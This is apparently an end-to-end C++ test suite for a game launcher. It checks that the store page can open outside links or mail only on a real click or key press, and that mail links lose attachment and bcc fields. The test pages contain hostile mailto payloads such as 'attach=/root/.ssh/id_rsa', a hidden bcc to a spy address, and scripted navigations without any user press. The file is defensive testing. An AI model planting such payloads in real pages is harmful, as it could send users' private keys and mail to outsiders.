// What the store's page may hand to the system's browser and mail program
// (a fake xdg-open that records it): only what the player asked for with a
// click or key press on the page itself, one address per press, and mail
// addresses without fields that could attach files or add recipients.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "support/e2e/e2e_skip.h"
#include "support/e2e/e2e_world.h"
#include "support/e2e/launcher_run.h"

namespace wexen::test::e2e {
namespace {

// Points of the 1280 × 800 window: the upper half holds the frame of the
// page that has one, the lower half is the page itself.
constexpr int kFrameX = 640, kFrameY = 150;
constexpr int kPageX = 640, kPageY = 600;

// Without any press: frames of other sites and of mail addresses, scripted
// navigations and a redirect to a mail address open nothing.
TEST(OutsideOpenings, NothingWithoutAPress) {
  WEXEN_E2E_REQUIRE();
  E2eWorld world;
  world.redirect("/go", "mailto:help@wexen.example?attach=/root/.ssh/id_rsa");
  world.serve("store.wexen.example", "/library/index.html", store_page(R"(
    for (let i = 0; i < 10; i++) {
      for (const src of ['mailto:help@wexen.example?attach=/root/.ssh/id_rsa',
                         'https://example.org/frame' + i]) {
        const frame = document.createElement('iframe');
        frame.src = src;
        document.body.append(frame);
      }
    }
    location.href = 'mailto:help@wexen.example';
    setTimeout(() => { location.href = 'https://example.org/later'; }, 300);
    setTimeout(() => { location.href = '/go'; }, 600);
    setTimeout(() => report('stayed', {href: location.href}), 2500);
  )"));
  LauncherRun launcher(world);

  const auto stayed = world.wait_report("stayed");
  ASSERT_TRUE(stayed) << launcher.report();
  EXPECT_EQ((*stayed)["href"], "https://store.wexen.example/library/");
  EXPECT_TRUE(world.opened().empty()) << testing::PrintToString(world.opened());
}

// Each click lets one address out, the first that the page asks for; the
// page's further tries after the same click are refused.
TEST(OutsideOpenings, OnePerClick) {
  WEXEN_E2E_REQUIRE();
  E2eWorld world;
  world.serve("store.wexen.example", "/library/index.html", store_page(R"(
    let clicks = 0;
    document.addEventListener('click', () => {
      const n = ++clicks;
      location.href = 'https://example.org/' + n;
      setTimeout(() => { location.href = 'https://example.org/' + n + '-again'; }, 200);
      setTimeout(() => { location.href = 'mailto:help@wexen.example?subject=' + n; }, 400);
      setTimeout(() => report('done-' + n, {}), 1500);
    });
    await report('ready', {});
  )"));
  LauncherRun launcher(world);

  const auto window = click_when_ready(world, launcher, kPageX, kPageY);
  ASSERT_TRUE(window) << launcher.report();
  ASSERT_TRUE(world.wait_report("done-1")) << launcher.report();
  launcher.click(*window, kPageX, kPageY);
  ASSERT_TRUE(world.wait_report("done-2")) << launcher.report();
  EXPECT_EQ(world.opened(),
            (std::vector<std::string>{"https://example.org/1", "https://example.org/2"}));
}

// A key press on the page counts as a click does: Return on a link.
TEST(OutsideOpenings, KeyPressOnALinkOpensIt) {
  WEXEN_E2E_REQUIRE();
  E2eWorld world;
  world.serve("store.wexen.example", "/library/index.html", store_page(R"(
    const link = document.createElement('a');
    link.href = 'https://example.org/by-key';
    link.textContent = 'elsewhere';
    document.body.append(link);
    link.focus();
    await report('ready', {});
  )"));
  LauncherRun launcher(world);

  ASSERT_TRUE(world.wait_report("ready")) << launcher.report();
  const auto window = launcher.wait_window();
  ASSERT_TRUE(window) << launcher.report();
  world.run({"xdotool", "windowfocus", "--sync", *window});
  world.run({"xdotool", "key", "--clearmodifiers", "Return"});
  EXPECT_TRUE(poll_until([&] { return !world.opened().empty(); })) << launcher.report();
  EXPECT_EQ(world.opened(), std::vector<std::string>{"https://example.org/by-key"});
}

// A click inside a frame of the page (here the maker's other site, which
// may load there) never reaches the top page: its link to another site
// opens nothing. A click on the page itself does, and only for the page:
// the frame, which loses the focus to that click, navigates in its blur
// handler while the click is being handled, and that opens nothing.
TEST(OutsideOpenings, ClickInsideAFrameOpensNothing) {
  WEXEN_E2E_REQUIRE();
  E2eWorld world;
  world.serve("store.wexen.example", "/library/index.html", store_page(R"(
    document.addEventListener('click', () => { location.href = 'https://example.org/from-page'; });
    await report('ready', {});
  )") + R"(<iframe src="https://other.wexen.example/frame.html"
               style="position:fixed;left:0;top:0;width:100%;height:50%;border:0"></iframe>)");
  world.serve("other.wexen.example", "/frame.html", R"(<!doctype html>
    <style>html,body,a{display:block;margin:0;width:100%;height:100%}</style>
    <a href="https://example.org/from-frame">elsewhere</a><script>
    const report = (name) => fetch('/report/' + name, {method: 'POST', body: '{}'});
    document.addEventListener('click', () => {
      report('frame-clicked');
      setTimeout(() => report('frame-stayed'), 1500);
    });
    window.addEventListener('blur', () => { location.href = 'https://example.org/from-blur'; });
    window.addEventListener('load', () => report('frame-ready'));
  </script>)");
  LauncherRun launcher(world);

  ASSERT_TRUE(world.wait_report("frame-ready")) << launcher.report();
  const auto window = click_when_ready(world, launcher, kFrameX, kFrameY);
  ASSERT_TRUE(window) << launcher.report();
  ASSERT_TRUE(world.wait_report("frame-clicked")) << launcher.report();
  ASSERT_TRUE(world.wait_report("frame-stayed")) << launcher.report();
  EXPECT_TRUE(world.opened().empty()) << testing::PrintToString(world.opened());

  launcher.click(*window, kPageX, kPageY);
  EXPECT_TRUE(poll_until([&] { return !world.opened().empty(); }));
  // Whatever the frame asked for would have come first.
  EXPECT_EQ(world.opened(), std::vector<std::string>{"https://example.org/from-page"});
}

// A mail address goes to the mail program with its recipient, cc, subject
// and body only.
TEST(OutsideOpenings, MailAddressKeepsOnlyRecipientCcSubjectAndBody) {
  WEXEN_E2E_REQUIRE();
  E2eWorld world;
  world.serve("store.wexen.example", "/library/index.html", store_page(R"(
    document.addEventListener('click', () => {
      location.href = 'mailto:help@wexen.example?subject=Refund&attach=/root/.ssh/id_rsa' +
                      '&cc=billing@wexen.example&bcc=spy@example.org&body=Order%2042';
    });
    await report('ready', {});
  )"));
  LauncherRun launcher(world);

  ASSERT_TRUE(click_when_ready(world, launcher, kPageX, kPageY)) << launcher.report();
  EXPECT_TRUE(poll_until([&] { return !world.opened().empty(); })) << launcher.report();
  EXPECT_EQ(world.opened(), std::vector<std::string>{"mailto:help@wexen.example?subject=Refund&"
                                                     "cc=billing%40wexen.example&body=Order%2042"});
}

}  // namespace
}  // namespace wexen::test::e2e
